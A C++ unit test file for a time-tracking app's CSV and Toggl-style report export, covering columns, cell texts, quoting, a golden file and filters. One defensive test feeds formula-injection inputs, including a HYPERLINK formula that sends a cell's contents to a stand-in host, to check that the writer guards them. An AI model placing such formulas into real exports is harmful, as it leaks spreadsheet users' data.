// The column table, the cell texts and the Toggl-layout CSV file, byte for byte.
#include <gtest/gtest.h>

#include "exchange/command_bodies.hpp"
#include "exchange/export.hpp"
#include "exchange/tests/exchange_fixture.hpp"

namespace th::exchange::testing {
namespace {

TEST(ExportColumns, ResolvedByExactKeyInTheGivenOrder) {
  struct Case {
    const char* name;
    std::vector<std::string> keys;
    std::vector<std::size_t> columns;
  } cases[] = {
      {"given order", {"end_time", "user"}, {11, 0}},
      {"repeats keep the first place", {"tags", "tags", "nope", "User"}, {13}},
      {"nothing known gives all", {"nope"}, {0, 1, 2, 3, 4, 5, 6, 7, 8, 9, 10, 11, 12, 13}},
      {"empty gives all", {}, {0, 1, 2, 3, 4, 5, 6, 7, 8, 9, 10, 11, 12, 13}},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    EXPECT_EQ(resolve_export_columns(c.keys), c.columns);
  }
  float widths = 0;
  for (const ExportColumn& column : kExportColumns) widths += column.width;
  EXPECT_EQ(widths, 276.0f);
  EXPECT_EQ(kCsvHeader.size(), 131u);
}

TEST(ExportCell, TextsOfEveryColumn) {
  records::ReportRow r = row("Task", "2025-03-14T23:30:00.900Z", "2025-03-16T11:35:00Z");
  r.email = "a@b.c";
  r.billable = true;
  r.payment = 1234.567;
  r.tags = {{"Alpha", "#fff"}, {"Beta", std::nullopt}};
  const records::Zone plus3 = records::parse_timezone("+03:00");
  struct Case {
    std::size_t column;
    std::string text;
  } cases[] = {
      {0, "Anna"},        {1, "a@b.c"},      {4, "Task"},       {6, "Yes"},
      {7, "1234.57"},     {8, "2025-03-15"}, {9, "02:30:00"},   {10, "2025-03-16"},
      {11, "14:35:00"},   {12, "36:04:59"},  {13, "Alpha, Beta"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(std::string(kExportColumns[c.column].key));
    EXPECT_EQ(export_cell(c.column, r, plus3), c.text);
  }
  r.payment = 12.5;
  EXPECT_EQ(export_cell(7, r, plus3), "12.50");
  r.payment.reset();
  EXPECT_EQ(export_cell(7, r, plus3), "");
  r.billable = false;
  EXPECT_EQ(export_cell(6, r, plus3), "No");
  std::swap(r.start, r.end);
  EXPECT_EQ(export_cell(12, r, plus3), "00:00:00");
  r.tags.clear();
  EXPECT_EQ(join_tags(r), "");
}

TEST(CsvWriter, QuotingAndSkippedRows) {
  EXPECT_EQ(csv_quote(""), "\"\"");
  EXPECT_EQ(csv_quote("say \"hi\", then\r\nleave"), "\"say \"\"hi\"\", then\r\nleave\"");

  const std::vector<records::ReportRow> all_bad = {row("   ", "2025-03-14T09:00:00Z", "2025-03-14T10:00:00Z"),
                                                   row("Work", "2025-03-14T10:00:00Z", "2025-03-14T09:00:00Z")};
  EXPECT_EQ(write_entries_csv(all_bad, records::Zone(), false), std::string(kCsvHeader) + "\r\n");
  EXPECT_EQ(write_entries_csv(all_bad, records::Zone(), true), "\xEF\xBB\xBF" + std::string(kCsvHeader) + "\r\n");
  EXPECT_FALSE(csv_row(all_bad[1], records::Zone()));
}

TEST(CsvWriter, GuardsCellsASpreadsheetWouldRunAsFormulas) {
  struct Case {
    const char* text;
    const char* written;
  } cases[] = {
      // run as formulas when opened: a leading '
      {"=HYPERLINK(\"http://x.test/?\"&A1)", "'=HYPERLINK(\"http://x.test/?\"&A1)"},
      {"+7 999", "'+7 999"},
      {"-5 min", "'-5 min"},
      {"@SUM(A1)", "'@SUM(A1)"},
      {"\tcmd", "'\tcmd"},
      {"\rcmd", "'\rcmd"},
      // already in the guarded form: one more ', so the import's one less gives it back
      {"'=x", "''=x"},
      {"''-1", "'''-1"},
      // safe as they are
      {"a=b", "a=b"},
      {"'quoted", "'quoted"},
      {" =x", " =x"},
      {"", ""},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.text);
    // Every text cell of the line: user, email, client, project, task, description and tags.
    records::ReportRow r = row(*c.text ? c.text : "x", "2025-03-14T09:00:00Z", "2025-03-14T10:00:00Z");
    r.user = r.email = r.client = r.project = r.description = c.text;
    r.tags = {{c.text, std::nullopt}};
    const std::string cell = csv_quote(c.written);
    const std::string task = *c.text ? cell : csv_quote("x");
    EXPECT_EQ(csv_row(r, records::Zone()).value(), cell + "," + cell + "," + cell + "," + cell + "," + task + "," +
                                                       cell + ",\"No\",\"2025-03-14\",\"09:00:00\",\"2025-03-14\","
                                                       "\"10:00:00\",\"01:00:00\"," + cell);
    EXPECT_EQ(without_formula_guard(c.written), c.text);
  }
}

// Entries of one user exported by a viewer signed in from Moscow (UTC+3):
// quotes, commas and line breaks inside cells, Cyrillic, tags, billable and
// non-billable rows, and two rows the writer must leave out.
class CsvExportTest : public ExchangeTest {
 protected:
  void SetUp() override {
    ExchangeTest::SetUp();
    add_user(kViewer, "Europe/Moscow");
    sign_in(kViewer);
    add_client("c1", "ООО «Ромашка»");
    add_project("p1", "Сайт");
    add_tag("t2", "Beta");
    add_tag("t1", "Alpha");
    add_entry({.id = "r1", .start = "2025-03-14T09:00:00Z", .end = "2025-03-14T10:30:00Z",
               .task = "Fix \"login\", page", .project = "p1", .client = "c1", .tags = {"t1", "t2"},
               .billable = true, .rate = 100.0, .description = "line one\r\nline two, with comma\n"});
    add_entry({.id = "r2", .start = "2025-03-13T23:30:00Z", .end = "2025-03-15T00:33:04Z", .task = "Отчёт"});
    add_entry({.id = "backward", .start = "2025-03-12T10:00:00Z", .end = "2025-03-12T09:00:00Z"});
    add_entry({.id = "r5", .start = "2025-03-11T08:00:00Z", .end = "2025-03-11T08:00:00Z", .task = " x "});
    add_entry({.id = "blank", .start = "2025-03-10T10:00:00Z", .end = "2025-03-10T11:00:00Z", .task = "\t"});
  }

  json::Value export_args(std::string_view format, const fs::path& path) {
    return {{"userId", kUser},      {"format", format},   {"preset", "this_month"}, {"path", path.string()},
            {"startDate", nullptr}, {"endDate", nullptr}, {"columns", nullptr},     {"clientIds", nullptr},
            {"projectIds", nullptr}, {"tagIds", nullptr}, {"memberIds", nullptr}};
  }

  static constexpr std::string_view kGolden =
      "\"User\",\"Email\",\"Client\",\"Project\",\"Task\",\"Description\",\"Billable\",\"Start date\",\"Start "
      "time\",\"End date\",\"End time\",\"Duration\",\"Tags\"\r\n"
      "\"Anna Smith\",\"anna@example.com\",\"ООО «Ромашка»\",\"Сайт\",\"Fix \"\"login\"\", page\",\"line one\r\nline "
      "two, with comma\n\",\"Yes\",\"2025-03-14\",\"12:00:00\",\"2025-03-14\",\"13:30:00\",\"01:30:00\",\"Alpha, "
      "Beta\"\r\n"
      "\"Anna Smith\",\"anna@example.com\",\"\",\"\",\"Отчёт\",\"\",\"No\",\"2025-03-14\",\"02:30:00\",\"2025-03-"
      "15\",\"03:33:04\",\"25:03:04\",\"\"\r\n"
      "\"Anna Smith\",\"anna@example.com\",\"\",\"\",\" x \",\"\",\"No\",\"2025-03-11\",\"11:00:00\",\"2025-03-"
      "11\",\"11:00:00\",\"00:00:00\",\"\"\r\n";
};

TEST_F(CsvExportTest, GoldenFileWithAndWithoutTheByteOrderMark) {
  const fs::path path = dir_ / "tallyhour_this_month.csv";
  for (const char* format : {"toggl_csv", "csv", ""}) {
    SCOPED_TRACE(format);
    // Five rows loaded, two of them left out of the file: the answer counts all five.
    EXPECT_EQ(call("export_report", export_args(format, path)), Answer("5"));
    EXPECT_EQ(read_file(path), kGolden);
  }

  state_->config.lock()->export_utf8_bom = true;
  EXPECT_EQ(call("export_report", export_args("csv", path)), Answer("5"));
  EXPECT_EQ(read_file(path), "\xEF\xBB\xBF" + std::string(kGolden));

  EXPECT_EQ(call("export_toggl_csv", {{"userId", kUser}, {"preset", "this_month"}, {"path", path.string()}}),
            Answer("5"));
  EXPECT_EQ(read_file(path), "\xEF\xBB\xBF" + std::string(kGolden));
}

TEST_F(CsvExportTest, FiltersNarrowTheFile) {
  const fs::path path = dir_ / "filtered.csv";
  json::Value args = export_args("csv", path);
  args["tagIds"] = std::vector<std::string>{"t2"};
  args["columns"] = std::vector<std::string>{"task"};  // no effect on CSV
  EXPECT_EQ(call("export_report", args), Answer("1"));
  const std::string file = read_file(path);
  EXPECT_EQ(file, kGolden.substr(0, file.size()));
  EXPECT_EQ(file.size(), kGolden.find("\"Anna Smith\",\"anna@example.com\",\"\""));
}

}  // namespace
}  // namespace th::exchange::testing
